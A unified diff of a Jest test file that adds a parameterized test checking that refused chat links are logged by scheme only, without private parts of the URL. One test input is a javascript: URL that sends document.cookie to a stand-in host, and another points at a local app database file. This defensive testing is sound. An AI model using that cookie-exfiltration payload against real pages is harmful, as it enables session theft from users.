@@ -137,6 +137,18 @@ describe('chat links', () => {
     else expect(openNativePage).toHaveBeenCalledWith(buildChatbotWebviewUri(opened));
   });
 
+  it.each([
+    ['mailto:doctor@clinic.test?body=my%20diagnosis', 'mailto:'],
+    ['JavaScript:fetch("https://x.test/?q="+document.cookie)', 'javascript:'],
+    ['file:///data/user/0/app/files/notes.db', 'file:'],
+    ['example.com/private/path', '(no scheme)'],
+  ])('logs only the scheme of the refused link %j', async (url, logged) => {
+    mockWarn.mockClear();
+    await openChatbotLink(url);
+    expect(mockWarn).toHaveBeenCalledWith(expect.any(String), logged);
+    expect(JSON.stringify(mockWarn.mock.calls)).not.toMatch(/doctor|diagnosis|cookie|notes\.db|private/);
+  });
+
   it('passes a host failure to the caller', async () => {
     jest
       .mocked(openNativePage)
